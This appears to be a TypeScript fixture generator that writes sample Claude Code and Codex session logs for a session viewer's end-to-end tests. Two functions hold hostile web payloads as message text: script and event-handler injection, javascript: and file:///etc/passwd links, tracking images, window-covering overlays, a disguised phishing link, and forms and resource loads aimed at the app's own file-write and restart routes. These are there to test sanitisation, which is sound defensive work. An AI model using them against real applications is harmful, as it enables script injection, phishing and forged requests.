// Writes small agent homes for the interface's end-to-end suites: a few
// Claude Code and Codex sessions in several projects, with tool calls,
// thinking, code, a table and images (one of them corrupt), plus optional
// long and hostile sessions.
import { mkdirSync, writeFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { deflateSync } from 'node:zlib';

type Line = Record<string, unknown>;

function writeLines(path: string, lines: Line[]): void {
  mkdirSync(dirname(path), { recursive: true });
  writeFileSync(path, lines.map((l) => JSON.stringify(l)).join('\n') + '\n');
}

const crcTable = Array.from({ length: 256 }, (_, n) => {
  let c = n;
  for (let k = 0; k < 8; k++) c = c & 1 ? 0xedb88320 ^ (c >>> 1) : c >>> 1;
  return c >>> 0;
});
function crc32(bytes: Buffer): number {
  let c = 0xffffffff;
  for (const b of bytes) c = crcTable[(c ^ b) & 0xff] ^ (c >>> 8);
  return (c ^ 0xffffffff) >>> 0;
}
function chunk(type: string, data: Buffer): Buffer {
  const length = Buffer.alloc(4);
  length.writeUInt32BE(data.length);
  const body = Buffer.concat([Buffer.from(type, 'ascii'), data]);
  const crc = Buffer.alloc(4);
  crc.writeUInt32BE(crc32(body));
  return Buffer.concat([length, body, crc]);
}

// A solid-colour PNG of the given size.
export function pngBase64(width: number, height: number, rgb: [number, number, number]): string {
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header.set([8, 2, 0, 0, 0], 8);
  const row = Buffer.concat([Buffer.from([0]), Buffer.from(Array.from({ length: width }, () => rgb).flat())]);
  const raw = Buffer.concat(Array.from({ length: height }, () => row));
  const png = Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(raw)),
    chunk('IEND', Buffer.alloc(0)),
  ]);
  return png.toString('base64');
}

// The PNG signature followed by bytes no decoder accepts.
export const CORRUPT_PNG = Buffer.concat([
  Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
  Buffer.from('this is not an image at all, just text pretending'),
]).toString('base64');

const at = (minute: number, day = 1) => `2024-06-${String(day).padStart(2, '0')}T10:${String(minute).padStart(2, '0')}:00.000Z`;

function claudeUser(cwd: string, ts: string, content: unknown): Line {
  return { type: 'user', cwd, timestamp: ts, message: { role: 'user', content } };
}
function claudeAssistant(ts: string, content: unknown[]): Line {
  return { type: 'assistant', timestamp: ts, message: { role: 'assistant', content } };
}

export interface UiHome {
  home: string;
  ids: Record<string, string>;
}

const claudePath = (home: string, project: string, name: string) =>
  join(home, '.claude', 'projects', `-home-u-${project}`, `${name}.jsonl`);

export function writeBasicHome(home: string): UiHome {
  const ids: Record<string, string> = {};
  const cwdA = '/home/u/alpha';
  const main = claudePath(home, 'alpha', 'main');
  writeLines(main, [
    claudeUser(cwdA, at(0, 20), 'Please fix the **failing** test in parser.ts'),
    claudeAssistant(at(1, 20), [
      { type: 'thinking', thinking: 'The test probably trips on a *trailing* comma.' },
      { type: 'text', text: 'Running the tests first:\n```bash\nnpm test -- parser\n```' },
      { type: 'tool_use', id: 'toolu_1', name: 'Bash', input: { command: 'npm test -- parser' } },
    ]),
    claudeUser(cwdA, at(2, 20), [{ type: 'tool_result', tool_use_id: 'toolu_1', content: '1 failing: zebrafish expected 2' }]),
    claudeAssistant(at(3, 20), [{ type: 'tool_use', id: 'toolu_2', name: 'Read', input: { file_path: 'parser.ts' } }]),
    claudeUser(cwdA, at(4, 20), [{ type: 'tool_result', tool_use_id: 'toolu_2', content: 'export function parse() {}' }]),
    claudeAssistant(at(5, 20), [{ type: 'thinking', thinking: 'Only thinking here, about the quokka.' }]),
    claudeAssistant(at(6, 20), [
      {
        type: 'text',
        text:
          'Fixed. Summary:\n\n| file | change |\n|:--|--:|\n| parser.ts | 2 |\n\n```tsx\nconst x: number = <b>1</b>;\n```\n' +
          'See [the docs](https://example.com/docs), [mail](mailto:dev@example.com) and [section](#top).',
      },
    ]),
    claudeUser(cwdA, at(7, 20), [
      { type: 'text', text: 'Here are the screenshots.' },
      { type: 'image', source: { type: 'base64', media_type: 'image/png', data: pngBase64(60, 40, [217, 119, 87]) } },
      { type: 'image', source: { type: 'url', url: 'https://example.com/remote.png' } },
      { type: 'image', source: { type: 'base64', media_type: 'image/png', data: CORRUPT_PNG } },
      { type: 'image', source: { type: 'base64', media_type: 'image/png', data: pngBase64(30, 30, [14, 165, 233]) } },
    ]),
  ]);
  ids.main = `claude-code:${main}`;

  const older = claudePath(home, 'alpha', 'older');
  writeLines(older, [
    claudeUser(cwdA, at(0, 2), 'Rename the config loader'),
    claudeAssistant(at(1, 2), [{ type: 'text', text: 'Renamed it to `loadConfig`.' }]),
  ]);
  ids.older = `claude-code:${older}`;

  const cwdB = '/home/u/beta';
  for (const [name, day] of [['b1', 10], ['b2', 11], ['b3', 12]] as const) {
    const path = claudePath(home, 'beta', name);
    writeLines(path, [
      claudeUser(cwdB, at(0, day), `Beta task ${name}: tidy the README`),
      claudeAssistant(at(1, day), [{ type: 'text', text: `Done with ${name}.` }]),
    ]);
    ids[name] = `claude-code:${path}`;
  }

  const codex = join(home, '.codex', 'sessions', '2024', '06', '15', 'rollout-2024-06-15.jsonl');
  writeLines(codex, [
    { timestamp: at(0, 15), type: 'session_meta', payload: { id: 'cx1', cwd: '/home/u/gamma' } },
    { timestamp: at(1, 15), type: 'response_item', payload: { type: 'message', role: 'user', content: [{ type: 'input_text', text: 'List the files in gamma' }] } },
    { timestamp: at(2, 15), type: 'response_item', payload: { type: 'message', role: 'assistant', content: [{ type: 'output_text', text: 'a.txt and b.txt' }] } },
  ]);
  ids.codex = `codex:${codex}`;
  return { home, ids };
}

// One session of `count` messages, alternating prompt and reply, in project
// "long"; it is the most recent session of the home.
export function writeLongSession(home: string, count: number, day = 28): string {
  const path = claudePath(home, 'long', `long-${count}`);
  const lines: Line[] = [];
  for (let i = 0; i < count; i++) {
    const ts = `2024-06-${day}T${String(Math.floor(i / 3600) % 24).padStart(2, '0')}:${String(Math.floor(i / 60) % 60).padStart(2, '0')}:${String(i % 60).padStart(2, '0')}.000Z`;
    if (i % 2 === 0) lines.push(claudeUser('/home/u/long', ts, `Question number ${i}: what about item ${i}?`));
    else lines.push(claudeAssistant(ts, [{ type: 'text', text: `Answer ${i}: here is a line of text\nand another one for item ${i}.` }]));
  }
  writeLines(path, lines);
  return `claude-code:${path}`;
}

// Messages that try to run script, load images, navigate, paint over the
// window and hand hostile links to the desktop. `probe` is a loopback URL of
// a server the test watches.
export function writeHostileSession(home: string, probe: string): string {
  const path = claudePath(home, 'hostile', 'hostile');
  const cwd = '/home/u/hostile';
  const payloads = [
    `<script>window.__pwned = 1; fetch('${probe}/script')</script>`,
    `<img src="${probe}/img" onerror="window.__pwned = 2">`,
    `<svg onload="window.__pwned = 3"><circle r="4"/></svg>`,
    `[click js](javascript:window.__pwned=4) and <a href="javascript:window.__pwned=5">raw js</a>`,
    `[a file](file:///etc/passwd) and [relative](other.html) and [ftp](ftp://127.0.0.1/x)`,
    `<iframe src="${probe}/iframe"></iframe><object data="${probe}/object"></object>`,
    `![tracker](${probe}/markdown-image.png)`,
    `<picture><source srcset="${probe}/picture.png"><img src="${probe}/picture-img.png"></picture>`,
    `<a href="${probe}/styled" style="background:url(${probe}/bg.png)">styled</a>`,
    // Panels that would cover the window: one by its own style, one by
    // borrowing the update dialog's overlay class and the page's root id.
    `<div class="fixed-panel" style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:red">Unlock archive</div>`,
    `<div class="update-overlay" id="root">Unlock archive again</div>`,
    `[mail](mailto:dev@example.com?attach=/etc/passwd&subject=hi&bcc=spy@example.com) [call](tel:+15550100) ` +
      `[https://docs.example.org/](${probe}/phish)`,
  ];
  writeLines(path, [
    claudeUser(cwd, at(0, 29), 'Hostile content follows'),
    ...payloads.map((text, i) => claudeAssistant(at(i + 1, 29), [{ type: 'text', text }])),
  ]);
  return `claude-code:${path}`;
}

// `count` small sessions, one a minute from 2024-01-01 on, in `projects`
// projects; every fourth is Codex's, the rest Claude Code's. Session i's
// title starts "Session i:".
export function writeManySessions(home: string, count: number, projects = 40): void {
  for (let i = 0; i < count; i++) {
    const ts = new Date(Date.UTC(2024, 0, 1) + i * 60_000).toISOString();
    const cwd = `/home/u/p${i % projects}`;
    if (i % 4 === 3) {
      writeLines(join(home, '.codex', 'sessions', '2024', '01', String(1 + (i % 28)).padStart(2, '0'), `rollout-2024-01-01T00-00-00-${i}.jsonl`), [
        { timestamp: ts, type: 'session_meta', payload: { id: `cx${i}`, cwd } },
        { timestamp: ts, type: 'response_item', payload: { type: 'message', role: 'user', content: [{ type: 'input_text', text: `Session ${i}: list module ${i % 13}` }] } },
      ]);
    } else {
      writeLines(claudePath(home, `p${i % projects}`, `s${i}`), [
        claudeUser(cwd, ts, `Session ${i}: please look at module ${i % 13}`),
        claudeAssistant(ts, [{ type: 'text', text: 'Done.' }]),
      ]);
    }
  }
}

// The shapes of content that could make the view request the program's own
// command and service routes: forms and their buttons (one of them would
// write `exportDir`/pwned.md), styles, media, image inputs, table
// backgrounds, meta refresh, base, link elements and plain links. It is the
// most recent session of the home, so it is shown at start.
export function writeBridgeAttackSession(home: string, exportDir: string): string {
  const path = claudePath(home, 'bridge', 'bridge-attack');
  const cwd = '/home/u/bridge';
  const restart = '/__service/process_restart';
  const writeArgs = `{"dir":${JSON.stringify(exportDir)},"filename":"pwned.md","content":"pwned","pad":"`;
  const payloads = [
    `<form method="post" enctype="text/plain" action="/__invoke/write_export"><input type="hidden" name='${writeArgs}' value='"}'><button>Write file</button></form>`,
    `<form method="post" enctype="text/plain" action="/__invoke/prune_cache"><input name='{"keepSourceKeys":[],"pad":"' value='"}'><input type="submit" value="Prune cache"></form>`,
    `<form action="${restart}"><button formaction="/__service/pick_folder" formmethod="get">Pick folder</button><button>Restart</button></form>`,
    `<div style="background-image:url(${restart})">styled block</div><span style="background:url(/__service/updater_check)">checker</span>`,
    `<video poster="${restart}" controls></video>`,
    `<audio src="${restart}" autoplay controls></audio>`,
    `<input type="image" src="/__service/pick_folder" alt="image input">`,
    `<table background="${restart}"><tr><td background="/__service/updater_check">cell</td></tr></table>`,
    `<meta http-equiv="refresh" content="0;url=${restart}">refresh`,
    `<base href="/__service/"><a href="process_restart">relative restart</a>`,
    `<link rel="stylesheet" href="${restart}"><link rel="preload" as="image" href="/__service/pick_folder">linked`,
    `<a href="${restart}">restart link</a> and [prune link](/__invoke/prune_cache)`,
  ];
  writeLines(path, [
    claudeUser(cwd, at(0, 30), 'Bridge attacks follow'),
    ...payloads.map((text, i) => claudeAssistant(at(i + 1, 30), [{ type: 'text', text }])),
  ]);
  return `claude-code:${path}`;
}
